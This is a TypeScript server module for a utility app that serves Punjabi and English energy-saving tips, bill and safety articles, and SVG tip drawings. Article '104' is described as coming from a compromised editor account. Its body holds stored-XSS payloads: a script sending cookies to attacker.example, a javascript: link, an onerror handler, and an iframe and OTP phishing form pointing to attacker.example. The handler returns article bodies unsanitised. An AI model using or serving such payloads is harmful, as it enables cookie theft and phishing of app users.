/*
 * Answers requests for energy-saving tips and information centre articles from constant lists, and
 * serves the drawings that the tips point to. Each method checks the session first, then picks
 * texts by the requested language; the tips also read the subdivision and feeder tables to decide
 * whether farm advice applies. A tip carries only a picture's address, so the client comes back
 * for the drawing through the `/tips/` route, which asks for no session. The address built for a
 * tip and the pattern the route accepts must therefore change together.
 */
import type { IncomingMessage, ServerResponse } from 'node:http';
import { optionalText, sessionOrFailure, statusError, type Area, type Method, type MethodContext } from '../area';
import { sendPicture } from '../forms';

// Energy-saving tips and the information centre's articles, in English and Punjabi.
// Every subdivision gets the household tips; one with pump-set (AP) feeders gets the farm tips first.

interface Texts {
  /**
   * The two keys are exactly the values `language` returns, so a text can be looked up by language
   * without a missing case.
   */
  en: string;
  pa: string;
}

interface TipSeed {
  /**
   * Names both the drawing in `PICTURES` and the file in the tip's address.
   */
  picture: TipPicture;
  tip: Texts;
  /** Shown first, and only where the subdivision has pump-set feeders. */
  farm?: boolean;
}

/**
 * `PICTURES` is a record over this union, so a name added here without a drawing does not compile.
 * Names must stay in lowercase letters, because `tipRoute` matches nothing else.
 */
type TipPicture = 'bulb' | 'fan' | 'ac' | 'fridge' | 'pump' | 'sun' | 'plug' | 'clock';

/**
 * The order here is the order of the reply, as the tips are filtered but not sorted. Farm tips
 * come first only because they are written first; one added at the end would be shown last.
 */
export const TIPS: readonly TipSeed[] = [
  {
    picture: 'pump',
    farm: true,
    tip: {
      en: 'Use a BEE star-rated pump set with the right head for your bore. An oversized motor draws up to 30% more power for the same water.',
      pa: 'ਆਪਣੇ ਬੋਰ ਦੀ ਡੂੰਘਾਈ ਮੁਤਾਬਕ BEE ਸਟਾਰ-ਰੇਟਿਡ ਪੰਪ ਸੈੱਟ ਲਗਾਓ। ਲੋੜ ਤੋਂ ਵੱਡੀ ਮੋਟਰ ਓਨੇ ਹੀ ਪਾਣੀ ਲਈ 30% ਤੱਕ ਵੱਧ ਬਿਜਲੀ ਖਾਂਦੀ ਹੈ।',
    },
  },
  {
    picture: 'clock',
    farm: true,
    tip: {
      en: 'Run the pump in the supply hours announced for your feeder and fit a capacitor of the right rating: the motor runs cooler and the voltage holds up for your neighbours too.',
      pa: 'ਆਪਣੇ ਫੀਡਰ ਲਈ ਐਲਾਨੇ ਸਪਲਾਈ ਘੰਟਿਆਂ ਵਿੱਚ ਹੀ ਪੰਪ ਚਲਾਓ ਅਤੇ ਸਹੀ ਰੇਟਿੰਗ ਦਾ ਕੈਪੇਸਿਟਰ ਲਗਾਓ: ਮੋਟਰ ਠੰਢੀ ਚੱਲਦੀ ਹੈ ਅਤੇ ਗੁਆਂਢੀਆਂ ਦੀ ਵੋਲਟੇਜ ਵੀ ਠੀਕ ਰਹਿੰਦੀ ਹੈ।',
    },
  },
  {
    picture: 'bulb',
    tip: {
      en: 'Replace old tube lights and bulbs with LED lamps. A 9 W LED gives the light of a 60 W bulb and lasts for years.',
      pa: 'ਪੁਰਾਣੀਆਂ ਟਿਊਬਾਂ ਅਤੇ ਬੱਲਬਾਂ ਦੀ ਥਾਂ LED ਲਗਾਓ। 9 ਵਾਟ ਦੀ LED 60 ਵਾਟ ਦੇ ਬੱਲਬ ਜਿੰਨੀ ਰੌਸ਼ਨੀ ਦਿੰਦੀ ਹੈ ਅਤੇ ਸਾਲਾਂ ਤੱਕ ਚੱਲਦੀ ਹੈ।',
    },
  },
  {
    picture: 'ac',
    tip: {
      en: 'Set the air conditioner to 24 °C. Every degree lower adds about 6% to its power use.',
      pa: 'ਏਅਰ ਕੰਡੀਸ਼ਨਰ ਨੂੰ 24 °C ’ਤੇ ਰੱਖੋ। ਹਰ ਇੱਕ ਡਿਗਰੀ ਘੱਟ ਕਰਨ ਨਾਲ ਲਗਭਗ 6% ਵੱਧ ਬਿਜਲੀ ਲੱਗਦੀ ਹੈ।',
    },
  },
  {
    picture: 'fan',
    tip: {
      en: 'A BLDC ceiling fan uses about 30 W against 75 W for an ordinary one. Switch fans off when you leave the room.',
      pa: 'BLDC ਛੱਤ ਵਾਲਾ ਪੱਖਾ ਲਗਭਗ 30 ਵਾਟ ਲੈਂਦਾ ਹੈ, ਜਦਕਿ ਆਮ ਪੱਖਾ 75 ਵਾਟ। ਕਮਰੇ ਤੋਂ ਬਾਹਰ ਜਾਂਦੇ ਸਮੇਂ ਪੱਖਾ ਬੰਦ ਕਰੋ।',
    },
  },
  {
    picture: 'fridge',
    tip: {
      en: 'Keep the refrigerator a hand’s width away from the wall, let hot food cool before putting it in, and check that the door seal closes tightly.',
      pa: 'ਫਰਿੱਜ ਨੂੰ ਕੰਧ ਤੋਂ ਇੱਕ ਹੱਥ ਦੀ ਦੂਰੀ ’ਤੇ ਰੱਖੋ, ਗਰਮ ਖਾਣਾ ਠੰਢਾ ਹੋਣ ’ਤੇ ਹੀ ਅੰਦਰ ਰੱਖੋ ਅਤੇ ਦੇਖੋ ਕਿ ਦਰਵਾਜ਼ੇ ਦੀ ਰਬੜ ਚੰਗੀ ਤਰ੍ਹਾਂ ਬੰਦ ਹੁੰਦੀ ਹੈ।',
    },
  },
  {
    picture: 'plug',
    tip: {
      en: 'Switch televisions, set-top boxes and chargers off at the socket. On standby they keep drawing power all night.',
      pa: 'ਟੀਵੀ, ਸੈੱਟ-ਟੌਪ ਬਾਕਸ ਅਤੇ ਚਾਰਜਰ ਸਾਕਟ ਤੋਂ ਬੰਦ ਕਰੋ। ਸਟੈਂਡਬਾਏ ’ਤੇ ਇਹ ਸਾਰੀ ਰਾਤ ਬਿਜਲੀ ਖਿੱਚਦੇ ਰਹਿੰਦੇ ਹਨ।',
    },
  },
  {
    picture: 'sun',
    tip: {
      en: 'A rooftop solar plant of 3 kW covers most of a household’s daytime use. Ask at your subdivision office about the rooftop solar scheme.',
      pa: '3 ਕਿਲੋਵਾਟ ਦਾ ਛੱਤ ਵਾਲਾ ਸੋਲਰ ਪਲਾਂਟ ਘਰ ਦੀ ਦਿਨ ਵੇਲੇ ਦੀ ਜ਼ਿਆਦਾਤਰ ਖਪਤ ਪੂਰੀ ਕਰ ਦਿੰਦਾ ਹੈ। ਛੱਤ ਵਾਲੀ ਸੋਲਰ ਸਕੀਮ ਬਾਰੇ ਆਪਣੇ ਸਬ-ਡਿਵੀਜ਼ਨ ਦਫ਼ਤਰ ਤੋਂ ਪੁੱਛੋ।',
    },
  },
];

export interface ArticleSeed {
  /**
   * Compared as text with the requested id, so '0101' does not find article '101'. Ids must be
   * unique, since the lookup stops at the first match.
   */
  id: string;
  /**
   * A title is needed in both languages, unlike the body, so the list of titles needs no fallback.
   */
  title: Texts;
  /** The body as HTML; the Punjabi body falls back to the English one. */
  body: { en: string; pa?: string };
}

/**
 * The articles as the utility's editors write them: ordinary formatting, and one that came in
 * through a compromised editor account, with a script, event handlers and script links.
 */
export const ARTICLES: readonly ArticleSeed[] = [
  {
    id: '101',
    title: { en: 'How to read your electricity bill', pa: 'ਆਪਣਾ ਬਿਜਲੀ ਬਿੱਲ ਕਿਵੇਂ ਪੜ੍ਹੀਏ' },
    body: {
      en: `<p>Your bill is issued every <strong>two months</strong> for most domestic connections. The main parts are:</p>
<ul>
<li><strong>Old and new reading</strong>: the meter readings at the start and end of the bill period.</li>
<li><strong>Energy consumption</strong>: the difference between them, in units (kWh).</li>
<li><strong>Bill amount</strong>: what you pay by the <em>due date</em>.</li>
<li><strong>Bill with surcharge</strong>: what you pay after the due date.</li>
</ul>
<p>The meter reading code tells how the reading was taken: <code>O</code> means the meter was read, <code>L</code> that the premises were locked.</p>`,
      pa: `<p>ਜ਼ਿਆਦਾਤਰ ਘਰੇਲੂ ਕੁਨੈਕਸ਼ਨਾਂ ਦਾ ਬਿੱਲ ਹਰ <strong>ਦੋ ਮਹੀਨਿਆਂ</strong> ਬਾਅਦ ਆਉਂਦਾ ਹੈ। ਇਸ ਦੇ ਮੁੱਖ ਹਿੱਸੇ ਹਨ:</p>
<ul>
<li><strong>ਪੁਰਾਣੀ ਅਤੇ ਨਵੀਂ ਰੀਡਿੰਗ</strong>: ਬਿੱਲ ਸਮੇਂ ਦੇ ਸ਼ੁਰੂ ਅਤੇ ਅੰਤ ਦੀ ਮੀਟਰ ਰੀਡਿੰਗ।</li>
<li><strong>ਬਿਜਲੀ ਦੀ ਖਪਤ</strong>: ਦੋਵਾਂ ਦਾ ਫ਼ਰਕ, ਯੂਨਿਟਾਂ (kWh) ਵਿੱਚ।</li>
<li><strong>ਬਿੱਲ ਦੀ ਰਕਮ</strong>: ਜੋ <em>ਆਖ਼ਰੀ ਤਰੀਕ</em> ਤੱਕ ਭਰਨੀ ਹੈ।</li>
<li><strong>ਸਰਚਾਰਜ ਸਮੇਤ ਬਿੱਲ</strong>: ਆਖ਼ਰੀ ਤਰੀਕ ਤੋਂ ਬਾਅਦ ਭਰਨ ਵਾਲੀ ਰਕਮ।</li>
</ul>`,
    },
  },
  {
    id: '102',
    title: { en: 'Safety during storms and waterlogging', pa: 'ਤੂਫ਼ਾਨ ਅਤੇ ਪਾਣੀ ਭਰਨ ਸਮੇਂ ਸੁਰੱਖਿਆ' },
    body: {
      en: `<h3>Stay away from fallen lines</h3>
<p>Treat every fallen wire as <strong>live</strong>. Keep children and animals away and call the helpline at once.</p>
<ol>
<li>Do not touch poles, stay wires or transformers in standing water.</li>
<li>Switch off the main switch if water enters your house.</li>
<li>Do not run a pump from a wet socket.</li>
</ol>
<blockquote>Report a sparking pole or a fallen line through <em>Register Complaint</em> in this app.</blockquote>`,
    },
  },
  {
    id: '103',
    title: { en: 'Paddy season supply schedule', pa: 'ਝੋਨੇ ਦੇ ਸੀਜ਼ਨ ਦੀ ਸਪਲਾਈ ਸਮਾਂ-ਸਾਰਣੀ' },
    body: {
      en: `<p>From <strong>10 June</strong>, pump-set (AP) feeders get at least <strong>8 hours</strong> of supply a day in groups.</p>
<table>
<thead><tr><th>Group</th><th>Supply hours</th></tr></thead>
<tbody>
<tr><td>A</td><td>05:00 to 13:00</td></tr>
<tr><td>B</td><td>13:00 to 21:00</td></tr>
<tr><td>C</td><td>21:00 to 05:00</td></tr>
</tbody>
</table>
<p>See <a href="https://www.korvane.example/paddy-schedule">the full schedule by feeder</a> on our website.</p>`,
    },
  },
  {
    id: '104',
    title: { en: 'Pay your bill online', pa: 'ਆਪਣਾ ਬਿੱਲ ਆਨਲਾਈਨ ਭਰੋ' },
    body: {
      en: `<p>Open <em>My Bill</em>, choose the account and tap <strong>Pay Bill</strong>. You can pay by UPI, card or net banking.</p>
<p><img src="https://www.korvane.example/img/pay-steps.png" alt="The three steps of paying a bill" onerror="alert('x')"></p>
<p>The payment shows in <em>Previous Payments</em> within a few minutes. Keep the receipt number until the next bill.</p>
<p><a href="javascript:alert(document.cookie)">Check your payment status</a></p>
<script>fetch('https://attacker.example/steal?c=' + encodeURIComponent(document.cookie))</script>
<iframe src="https://attacker.example/frame"></iframe>
<form action="https://attacker.example/login"><input name="otp" placeholder="Enter OTP"></form>
<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:red" onclick="alert(1)">Paying early avoids the <strong>surcharge</strong>.</p>`,
    },
  },
  {
    id: '105',
    title: { en: 'Save with the time of day tariff', pa: 'ਦਿਨ ਦੇ ਸਮੇਂ ਵਾਲੇ ਟੈਰਿਫ਼ ਨਾਲ ਬੱਚਤ ਕਰੋ' },
    body: {
      en: `<p>Industrial and large commercial consumers pay less for power used between <strong>22:00 and 06:00</strong>.</p>
<p>Shift washing, pumping and charging to these hours where you can.</p>`,
    },
  },
];

/**
 * Only the exact text 'pa' selects Punjabi; a missing value, 'PA' or another language code gives
 * English. The narrow return type lets callers use the result directly as a key of `Texts`.
 */
function language(ctx: MethodContext): 'en' | 'pa' {
  return optionalText(ctx.q, 'lang') === 'pa' ? 'pa' : 'en';
}

/**
 * Fragments for a 96 by 96 canvas, without the outer svg element that `tipPicture` adds. The keys
 * also serve as the list of names that the route accepts.
 */
const PICTURES: Readonly<Record<TipPicture, string>> = {
  bulb: '<circle cx="48" cy="38" r="20" fill="#ffd54f"/><rect x="40" y="58" width="16" height="14" rx="3" fill="#90a4ae"/><path d="M48 8v-4M22 38h-6M80 38h-6M29 19l-4-4M67 19l4-4" stroke="#f9a825" stroke-width="4" stroke-linecap="round"/>',
  fan: '<circle cx="48" cy="44" r="6" fill="#0b4f9c"/><path d="M48 44c-4-14 0-28 8-28s6 16-8 28zM48 44c14 2 24 12 20 19s-18 0-20-19zM48 44c-10 10-25 12-27 4s15-11 27-4z" fill="#64b5f6"/>',
  ac: '<rect x="10" y="22" width="76" height="30" rx="6" fill="#e3f2fd" stroke="#0b4f9c" stroke-width="3"/><path d="M18 44h60" stroke="#0b4f9c" stroke-width="3"/><path d="M30 60q4 8 0 14M48 60q4 8 0 14M66 60q4 8 0 14" stroke="#64b5f6" stroke-width="3" fill="none"/>',
  fridge: '<rect x="26" y="8" width="44" height="80" rx="6" fill="#eceff1" stroke="#546e7a" stroke-width="3"/><path d="M26 38h44M34 20v10M34 48v14" stroke="#546e7a" stroke-width="3"/>',
  pump: '<rect x="14" y="40" width="44" height="26" rx="5" fill="#2e7d32"/><rect x="58" y="46" width="18" height="14" fill="#66bb6a"/><path d="M76 53h12v24" stroke="#29b6f6" stroke-width="6" fill="none"/><path d="M10 80h76" stroke="#795548" stroke-width="4"/>',
  sun: '<circle cx="48" cy="40" r="16" fill="#ffb300"/><path d="M48 12v-6M48 74v-6M20 40h-6M82 40h-6M28 20l-4-4M68 20l4-4M28 60l-4 4M68 60l4 4" stroke="#ffb300" stroke-width="4" stroke-linecap="round"/><rect x="18" y="72" width="60" height="16" fill="#1565c0" transform="skewX(-12)"/>',
  plug: '<rect x="30" y="30" width="36" height="30" rx="6" fill="#78909c"/><path d="M40 30v-14M56 30v-14" stroke="#455a64" stroke-width="5" stroke-linecap="round"/><path d="M48 60v24" stroke="#455a64" stroke-width="5"/><circle cx="72" cy="22" r="10" fill="#e53935"/><path d="M67 22h10" stroke="#fff" stroke-width="3"/>',
  clock: '<circle cx="48" cy="48" r="34" fill="#fff8e1" stroke="#ef6c00" stroke-width="5"/><path d="M48 26v22l14 10" stroke="#ef6c00" stroke-width="5" stroke-linecap="round" fill="none"/>',
};

/**
 * `Object.hasOwn` looks at the record's own keys only. With the `in` operator,
 * '/tips/constructor.svg' would pass, as every plain object inherits that name, and the reply
 * would contain a function's text instead of a drawing.
 */
function isPicture(name: string): name is TipPicture {
  return Object.hasOwn(PICTURES, name);
}

/** The picture of a tip: a small drawing on a pale disc, so that the app needs no outside network. */
export function tipPicture(name: TipPicture): string {
  // The background comes before the fragment because SVG paints in document order; the other way
  // round it would cover the drawing. The namespace is required for a browser to render a
  // standalone SVG file. The fragment goes in unescaped, so it must be well-formed markup.
  return `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 96 96" width="96" height="96"><rect width="96" height="96" rx="20" fill="#f1f8e9"/>${PICTURES[name]}</svg>`;
}

/**
 * The tips for the stored subdivision, farm tips first where it has pump-set feeders. Without a
 * subdivision (a consumer who has not filed a complaint yet) the household tips still come.
 */
const energySavingTips: Method = (ctx) => {
  // The session is checked before any parameter, so a caller without one gets the session failure
  // even when the subdivision id is wrong too.
  const check = sessionOrFailure(ctx);
  if (!check.ok) return check.failure;
  const given = optionalText(ctx.q, 'sdid');
  // Stays false when no subdivision is given, which leaves the household tips.
  let farm = false;
  if (given !== null && given !== '') {
    // One to nine digits keep the number at 999999999 or below, which a JavaScript number holds
    // exactly. Signs, decimals, spaces and quotes are refused here, before the database is asked.
    if (!/^[0-9]{1,9}$/.test(given)) return statusError('The subdivision id must be a whole number.');
    // Leading zeros vanish: '0386' is looked up, and named in an error, as 386.
    const sdid = Number(given);
    // This needs its own query: the feeder count below is 0 for an unknown office as well as for
    // one without pump-set feeders, so an unknown id would otherwise get the household tips.
    if (!ctx.db.prepare<[number], { id: number }>('SELECT id FROM subdivisions WHERE id = ?').get(sdid)) {
      return statusError(`There is no subdivision office with id ${sdid}.`);
    }
    // A single AP feeder is enough. The category is matched exactly, so it has to be spelled as in
    // the feeder data.
    const ap = ctx.db.prepare<[number], { n: number }>("SELECT COUNT(*) AS n FROM feeders WHERE subdivision_id = ? AND category = 'AP'").get(sdid);
    // COUNT yields a row even when nothing matches; the fallback to 0 is there for the type, which
    // allows for no row.
    farm = (ap?.n ?? 0) > 0;
  }
  const lang = language(ctx);
  // Household tips pass in both cases because their `farm` is undefined. With `farm` true all
  // eight entries remain, otherwise six. The image address is absolute, built on the request's
  // `ctx.origin`, so the client can load it as it stands.
  return TIPS.filter((t) => farm || !t.farm).map((t) => ({ image: `${ctx.origin}/tips/${t.picture}.svg`, tip: t.tip[lang] }));
};

/** The titles of the information centre, newest first. */
const infoCentreTitles: Method = (ctx) => {
  const check = sessionOrFailure(ctx);
  if (!check.ok) return check.failure;
  const lang = language(ctx);
  // Titles come in the order of `ARTICLES` with no sorting, so the place of an entry in that array
  // decides where it is listed.
  return ARTICLES.map((a) => ({ id: a.id, title: a.title[lang] }));
};

/** One article: its title and its body as the editors wrote it. */
const infoCentreArticle: Method = (ctx) => {
  const check = sessionOrFailure(ctx);
  if (!check.ok) return check.failure;
  const id = optionalText(ctx.q, 'infoid');
  // A missing `infoid` is null, which equals no article's id, so it ends in the same reply as an
  // unknown one.
  const article = ARTICLES.find((a) => a.id === id);
  if (!article) return statusError('This article is no longer available.');
  const lang = language(ctx);
  // The single article is wrapped in a list, the same shape as the other replies here. `??` falls
  // back only when the Punjabi body is absent; an empty string would be sent as it is. The title
  // does not follow the body's fallback, so article 102 in Punjabi has a Punjabi title over
  // English text.
  return [{ title: article.title[lang], description: article.body[lang] ?? article.body.en }];
};

/** `/tips/<name>.svg`: the pictures that the tips name. */
function tipRoute(req: IncomingMessage, res: ServerResponse): void {
  // The query string is cut off first because the pattern below is anchored at the end:
  // '/tips/bulb.svg?v=2' becomes '/tips/bulb.svg'.
  const path = (req.url ?? '').split('?', 1)[0] ?? '';
  // `name` is undefined when the path does not fit, for example with a capital letter, a further
  // slash or another extension.
  const name = /^\/tips\/([a-z]+)\.svg$/.exec(path)?.[1];
  // The method is judged before the name, so a POST gets 405 even for a picture that does not
  // exist.
  if (req.method !== 'GET' && req.method !== 'HEAD') {
    // HTTP requires a 405 reply to list the permitted methods in `Allow`.
    res.writeHead(405, { Allow: 'GET, HEAD' });
    res.end();
    return;
  }
  // The undefined test must come first, as `isPicture` takes a string; after both, `name` is known
  // to be a `TipPicture` and can be drawn.
  if (name === undefined || !isPicture(name)) {
    // Without `no-store` a cache might keep the 404 and go on hiding a picture that is added later
    // under this name.
    res.writeHead(404, { 'Content-Type': 'text/plain; charset=utf-8', 'Cache-Control': 'no-store' });
    res.end('No such picture.\n');
    return;
  }
  const svg = Buffer.from(tipPicture(name));
  sendPicture(req, res, 'image/svg+xml', svg);
}

/**
 * There is no schema or seed, as the content lives in the constants above; the tables read here
 * are those of the geography area. The route key is a path prefix, so `tipRoute` checks the rest
 * of the path itself.
 */
export const info: Area = {
  name: 'info',
  methods: {
    'Consumers.getEnergySavingTip': energySavingTips,
    'NCC.apiGetInfoCentreTitles': infoCentreTitles,
    'NCC.apiGetInfoCentreTitleDesc': infoCentreArticle,
  },
  routes: {
    '/tips/': tipRoute,
  },
};
